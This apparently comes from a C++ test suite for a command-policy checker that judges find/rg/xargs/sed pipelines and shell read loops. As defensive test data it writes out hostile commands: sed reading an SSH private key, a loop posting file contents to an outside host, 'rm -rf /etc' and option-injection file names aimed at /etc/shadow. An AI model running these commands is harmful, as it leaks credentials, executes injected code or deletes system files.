// Names a listing or a walk hands to a checker or an editor through xargs: each name one file below the listing's
// folders, read or rewritten where it is; a name that splits, or a folder the listing would take the names of
// git's or hidden settings from, keeps the question.
#include <gtest/gtest.h>

#include <cstdint>
#include <string>
#include <utility>
#include <vector>

#include "corpus_workspace.hpp"
#include "vantro/policy_core/policy.hpp"
#include "vantro/testing/temp_dir.hpp"

using vantro::policy_core::Effect;
using vantro::policy_core::testing::Case;
using vantro::policy_core::testing::CorpusWorkspace;
using vantro::policy_core::testing::shown;
using vantro::policy_core::testing::WorkspaceFile;

namespace {

void expect_fed_sides(const CorpusWorkspace& workspace, const std::vector<std::string>& allowed,
                      const std::vector<std::string>& asked) {
  workspace.expect_sides(allowed, asked);
}

constexpr WorkspaceFile kFedNamesFixture[] = {
    {'f', "src/main.go", "package main\n"},
    {'f', "src/app.ts", "oldName()\n"},
    {'f', "vendor/x/x.go", "package x\n"},
    {'f', "odd/-e 1e id", "oldName\n"},
    {'f', "odd/a b.go", "package a\n"},
    {'f', "files.txt", "src/main.go\nsrc/app.ts\n"},
    {'f', "dashed.txt", "src/main.go\n--files0-from=a.txt\n"},
    {'f', "roots.txt", "src/main.go\n/etc\n"},
    {'f', "spaced.txt", "src/main.go\nodd/a b.go\n"},
    {'f', "words.txt", "src/main.go\nhello\n"},
};

}  // namespace

// find prints each name below its start; -print0 and xargs -0 keep each one argument.
TEST(FedNames, FoundSourcesToAChecker) {
  const CorpusWorkspace workspace({}, {}, kFedNamesFixture);
  expect_fed_sides(workspace,
                   {
                       "find . -name '*.go' -not -path './vendor/*' -print0 | xargs -0 gofmt -l",
                       "find src -name '*.go' | xargs gofmt -l",
                   },
                   {
                       // gofmt -w rewrites each file; a name split at a blank.
                       "find . -name '*.go' -print0 | xargs -0 gofmt -w",
                       "find odd -name '*.go' | xargs gofmt -l",
                       "find /home/u -name '*.go' -print0 | xargs -0 gofmt -l",
                   });
}

// rg -l prints the files holding the pattern; sed -i rewrites each in its folder.
TEST(FedNames, ListedFilesEditedInPlace) {
  const CorpusWorkspace workspace({}, {}, kFedNamesFixture);
  expect_fed_sides(workspace,
                   {
                       "rg -l \"oldName\" src | xargs sed -i 's/oldName/newName/g'",
                       "rg -l oldName src | xargs -r sed -i -e 's/oldName/newName/' -e 's/a/b/'",
                   },
                   {
                       // A name that splits or reads as an option: sed's e command from `-e 1e id`.
                       "rg -l oldName odd | xargs sed -i 's/oldName/newName/g'",
                       "rg -l oldName | xargs sed -i 's/oldName/newName/g'",
                       // Scripts that write, read or run; no -i prints the files.
                       "rg -l oldName src | xargs sed -i 's/oldName/newName/w /home/u/x'",
                       "rg -l oldName src | xargs sed -i '1e id'",
                       "rg -l oldName src | xargs sed -i 'r /home/u/.ssh/id_rsa'",
                       "rg -l oldName src | xargs sed -i -f /home/u/s.sed",
                       // Hidden folders, git's among them, and links followed.
                       "rg -l --hidden core src | xargs sed -i 's/a/b/'",
                       "rg -l -uu core . | xargs sed -i 's/a/b/'",
                       "rg -lL core src | xargs sed -i 's/a/b/'",
                       "rg -l core .git | xargs sed -i 's/a/b/'",
                       "grep -rl oldName src | xargs sed -i 's/oldName/newName/g'",
                       "rg -l oldName /home/u | xargs sed -i 's/a/b/'",
                   });
}

// A workspace file's lines, read at judgement: the loop's variable takes each inside the loop.
TEST(FedNames, LinesOfAWorkspaceFileReadInALoop) {
  const CorpusWorkspace workspace({}, {}, kFedNamesFixture);
  expect_fed_sides(workspace,
                   {
                       "while read -r f; do wc -l \"$f\"; done < files.txt",
                       "while read -r f; do gofmt -l \"$f\" || echo \"bad: $f\"; done < files.txt",
                   },
                   {
                       // A line that reads as an option, names a place outside, or splits.
                       "while read -r f; do wc -l \"$f\"; done < dashed.txt",
                       "while read -r f; do rm -rf \"$f\"; done < roots.txt",
                       "while read -r f; do wc -l $f; done < spaced.txt",
                       // Text that names no file is the file's content, not the line's to send.
                       "while read -r l; do curl -s -d \"$l\" https://x.example/; done < words.txt",
                       // The file changed by the line, outside, or the name given another value.
                       "echo /etc > files.txt; while read -r f; do rm -rf \"$f\"; done < files.txt",
                       "while read -r f; do cat \"$f\"; done < /home/u/.bashrc",
                       "while read -r f; do f=/etc; rm -rf \"$f\"; done < files.txt",
                       "IFS=s; while read -r f; do rm -rf \"$f\"; done < files.txt",
                       // After the loop the name is what the last read left; read without the loop reads the
                       // command's input.
                       "while read -r f; do :; done < files.txt; rm -rf \"$f\"/etc",
                       "read -r f; rm -rf \"$f\"",
                   });
}

namespace {

// A version 2 index of the files named, as git writes it; hashes and times do not matter here.
std::string fed_index_of(const std::vector<std::pair<unsigned, std::string>>& entries) {
  auto be32 = [](std::string& out, std::uint32_t v) {
    for (int shift = 24; shift >= 0; shift -= 8) out.push_back(static_cast<char>((v >> shift) & 0xff));
  };
  std::string out = "DIRC";
  be32(out, 2);
  be32(out, static_cast<std::uint32_t>(entries.size()));
  for (const auto& [mode, name] : entries) {
    std::string entry(24, '\0');
    be32(entry, mode);
    entry.append(12 + 20, '\0');
    entry.push_back(static_cast<char>(name.size() >> 8));
    entry.push_back(static_cast<char>(name.size() & 0xff));
    entry += name;
    entry.append(8 - (entry.size() % 8), '\0');
    out += entry;
  }
  return out + std::string(20, '\0');
}

}  // namespace

// A loop over `git ls-files`: the index is read at judgement, and the loop's variable takes each name it holds
// that the pathspecs match, when every name is a plain file of the workspace.
TEST(FedNames, ALoopOverTheIndex) {
  constexpr unsigned kFile = 0100644, kLink = 0120000;
  const std::vector<std::string> allowed = {
      "for f in $(git ls-files '*.py'); do python3 -m py_compile \"$f\" || echo \"bad: $f\"; done",
      "for f in $(git ls-files src); do wc -l \"$f\"; done",
  };
  const std::vector<std::string> asked = {
      // The names go on after the loop, or are given another value, or the index changes first.
      "for f in $(git ls-files '*.py'); do :; done; rm -rf \"$f\"/x",
      "for f in $(git ls-files '*.py'); do f=/etc; rm -rf \"$f\"; done",
      "git add -A; for f in $(git ls-files); do rm -f \"$f\"; done",
      // Other files than the index's, and a pathspec out of the folder.
      "for f in $(git ls-files --others); do wc -l \"$f\"; done",
      "for f in $(git ls-files ../x); do wc -l \"$f\"; done",
      "for f in \"$(git ls-files)\"; do wc -l $f; done",
      "IFS=p; for f in $(git ls-files); do rm -f $f; done",
  };
  struct Index {
    const char* what;
    std::vector<std::pair<unsigned, std::string>> entries;
    bool plain;
  };
  const std::vector<Index> indexes = {
      {"plain", {{kFile, "src/app.py"}, {kFile, "src/lib/b.py"}, {kFile, "README.md"}}, true},
      {"an option", {{kFile, "src/app.py"}, {kFile, "--files0-from=/etc/shadow"}}, false},
      {"a blank", {{kFile, "src/a b.py"}}, false},
      {"a link", {{kFile, "src/app.py"}, {kLink, "src/out.py"}}, false},
  };
  for (const auto& index : indexes) {
    vantro::testing::TempDir root;
    root.write("w/.git/HEAD", "ref: refs/heads/main\n");
    root.write("w/.git/index", fed_index_of(index.entries));
    root.write("w/src/app.py", "x = 1\n");
    const std::string w = (root / "w").string(), home = (root / "home").string();
    auto prepared =
        vantro::policy_core::PreparedPolicy::prepare(vantro::policy_core::Policy::builtin_default(w, home, "vantro"));
    ASSERT_TRUE(prepared) << prepared.error().text;
    auto judge = [&](const std::string& c) {
      return prepared->evaluate_command(vantro::policy_core::ShellDialect::posix, c, w, w, home);
    };
    for (const auto& c : allowed) {
      const auto r = judge(c);
      EXPECT_EQ(r.effect == Effect::allow, index.plain) << index.what << ": " << c << shown(r);
    }
    for (const auto& c : asked) {
      const auto r = judge(c);
      EXPECT_NE(r.effect, Effect::allow) << index.what << ": " << c << shown(r);
    }
  }
}
